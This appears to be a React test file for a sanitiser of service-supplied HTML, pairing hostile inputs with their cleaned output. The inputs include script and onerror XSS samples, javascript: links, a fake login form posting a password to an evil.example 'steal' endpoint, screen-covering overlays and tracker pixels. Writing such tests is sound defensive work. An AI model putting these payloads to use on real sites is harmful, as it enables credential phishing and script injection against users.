import { fireEvent, render, screen } from '@testing-library/react';
import { Config } from '../config/Config';
import { getCustomRenderForALabel } from './CustomRender';
import { ServiceHtml, escapeHtml, sanitizeServiceHtml } from './ServiceHtml';

const service = new URL(Config.domain).origin;
const pixel = 'data:image/png;base64,iVBORw0KGgo=';

describe('service HTML', () => {
  it.each([
    // kept
    ['<a href="https://example.org">x</a>', '<a href="https://example.org">x</a>'],
    ['<p style="color: red; font-weight: bold;">Hi</p>', '<p style="color: red; font-weight: bold;">Hi</p>'],
    ['<p style="position: relative; top: 2px;">Hi</p>', '<p style="position: relative; top: 2px;">Hi</p>'],
    [`<img src="${service}/rest/file/a.png" alt="a">`, `<img src="${service}/rest/file/a.png" alt="a">`],
    // A picture the service gives no text for is marked as saying nothing.
    [`<img src="${pixel}">`, `<img src="${pixel}" alt="">`],
    [
      `<img srcset="${service}/a.png 1x, ${service}/b.png 2x">`,
      `<img srcset="${service}/a.png 1x, ${service}/b.png 2x" alt="">`,
    ],
    ['<table><tbody><tr><td>1</td></tr></tbody></table>', '<table><tbody><tr><td>1</td></tr></tbody></table>'],
    // scripts, handlers and unsafe links
    ['<p>Hi<script>alert(1)</script></p>', '<p>Hi</p>'],
    [`<img src="${pixel}" onerror="alert(1)">`, `<img src="${pixel}" alt="">`],
    ['<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    ['<iframe src="https://evil.example"></iframe><object data="x"></object>ok', 'ok'],
    // forms and their controls
    [
      '<form action="https://evil.example/steal" method="post"><input name="pw" type="password"><button type="submit">Log in</button></form>',
      'Log in',
    ],
    ['<select name="s"><option>One</option></select><textarea>typed</textarea>', 'Onetyped'],
    ['<fieldset><output>3</output></fieldset><datalist><option value="a"></option></datalist>', '3'],
    ['<a href="https://example.org" formaction="https://evil.example">x</a>', '<a href="https://example.org">x</a>'],
    // boxes that leave the text's flow
    [
      '<div style="position: fixed; inset: 0; z-index: 9999; color: red;">Enter your password</div>',
      '<div style="inset: 0px; z-index: 9999; color: red;">Enter your password</div>',
    ],
    ['<div style="position:sticky;top:0">Top</div>', '<div style="top: 0px;">Top</div>'],
    ['<div style="POSITION: Fixed">x</div>', '<div>x</div>'],
    ['<div style="position: -webkit-sticky">x</div>', '<div>x</div>'],
    ['<div style="--p: fixed; position: var(--p)">x</div>', '<div style="--p: fixed;">x</div>'],
    ['<style>body { display: none }</style><p>x</p>', '<p>x</p>'],
    // boxes that reach outside their own: a screen-sized absolute box, negative margins and offsets
    [
      '<div style="position: absolute; top: 0; left: 0; width: 100vw; height: 100vh; z-index: 9999; background: red;">Cover</div>',
      '<div style="top: 0px; left: 0px; z-index: 9999; background: red;">Cover</div>',
    ],
    ['<div style="width: 390px; min-height: 100dvh; max-width: 50vmax;">x</div>', '<div style="width: 390px;">x</div>'],
    ['<p style="font-size: 10vw; padding: 2svh 1lvw;">x</p>', '<p>x</p>'],
    ['<p style="width: calc(100vw - 10px)">x</p>', '<p>x</p>'],
    ['<div style="margin-top: -500px; color: blue;">Up</div>', '<div style="color: blue;">Up</div>'],
    ['<div style="margin: 0 -40px">Wide</div>', '<div style="margin-top: 0px; margin-bottom: 0px;">Wide</div>'],
    ['<p style="margin-left: -.5em">x</p>', '<p>x</p>'],
    ['<p style="margin-bottom: calc(10px - 900px)">x</p>', '<p>x</p>'],
    ['<p style="--m: -900px; margin-top: var(--m)">x</p>', '<p style="--m: -900px;">x</p>'],
    ['<p style="margin-inline-start: -20px">x</p>', '<p>x</p>'],
    ['<p style="position: relative; top: -300px; left: 4px;">x</p>', '<p style="position: relative; left: 4px;">x</p>'],
    ['<p style="position: relative; inset: -10px 0 0 0;">x</p>', '<p style="position: relative;">x</p>'],
    ['<p style="margin: 8px 0; padding-left: 12px;">kept</p>', '<p style="margin: 8px 0; padding-left: 12px;">kept</p>'],

    // pictures from elsewhere
    ['<img src="https://tracker.example/p.gif" alt="t">', '<img alt="t">'],
    ['<img src="//tracker.example/p.gif">', '<img alt="">'],
    [`<img src="${pixel}" srcset="${service}/a.png 1x, https://tracker.example/b.png 2x">`, `<img src="${pixel}" alt="">`],
    ['<picture><source srcset="https://tracker.example/a.webp"></picture>', '<picture><source></picture>'],
    ['<video poster="https://tracker.example/p.png" src="https://tracker.example/v.mp4"></video>', '<video></video>'],
    [
      '<p style="background-image: url(https://tracker.example/p.gif); color: blue;">x</p>',
      '<p style="color: blue;">x</p>',
    ],
    [
      '<table background="https://tracker.example/t.gif"><tbody><tr><td background="https://tracker.example/c.gif">1</td></tr></tbody></table>',
      '<table><tbody><tr><td>1</td></tr></tbody></table>',
    ],
  ])('%s is sanitised to %s', (html, clean) => {
    expect(sanitizeServiceHtml(html)).toBe(clean);
  });

  it('a link is one run of its text in the style, spoken as a button, and a tap hands over its href', () => {
    const onTap = vi.fn();
    render(
      <ServiceHtml
        html={'Read the <a href="https://example.org/terms"><b>terms</b> of use</a> first.<script>x()</script>'}
        customRender={getCustomRenderForALabel({ color: 'rgb(30, 82, 187)' }, onTap)}
      />,
    );
    const link = screen.getByRole('button', { name: 'terms of use' });
    expect(link.style.color).toBe('rgb(30, 82, 187)');
    expect(link.querySelector('b')).toBeNull();
    expect(document.querySelector('script')).toBeNull();
    fireEvent.click(link);
    expect(onTap).toHaveBeenCalledWith('https://example.org/terms');
  });

  it('a link with an unsafe address reaches the callback without it', () => {
    const onTap = vi.fn();
    render(
      <ServiceHtml html={'<a href="javascript:steal()">win</a>'} customRender={getCustomRenderForALabel({}, onTap)} />,
    );
    fireEvent.click(screen.getByRole('button', { name: 'win' }));
    expect(onTap).toHaveBeenCalledWith('');
  });

  it('without a custom render a link keeps its markup and a tap goes to the link callback', () => {
    const onLinkTap = vi.fn();
    render(<ServiceHtml html={'<a href="tel:21234567"><b>Call</b> us</a>'} onLinkTap={onLinkTap} />);
    const link = screen.getByText('Call').closest('a')!;
    expect(link.getAttribute('role')).toBeNull();
    fireEvent.click(link);
    expect(onLinkTap).toHaveBeenCalledWith('tel:21234567');
  });

  it('escapes a name before it goes into HTML', () => {
    const name = `<img src=x onerror="alert(1)">O'Neil & Co`;
    expect(escapeHtml(name)).toBe('&lt;img src=x onerror=&quot;alert(1)&quot;&gt;O&#39;Neil &amp; Co');
    render(<ServiceHtml html={`<p>Dear ${escapeHtml(name)}</p>`} />);
    expect(screen.getByText(`Dear ${name}`)).toBeInTheDocument();
    expect(document.querySelector('img')).toBeNull();
  });
});
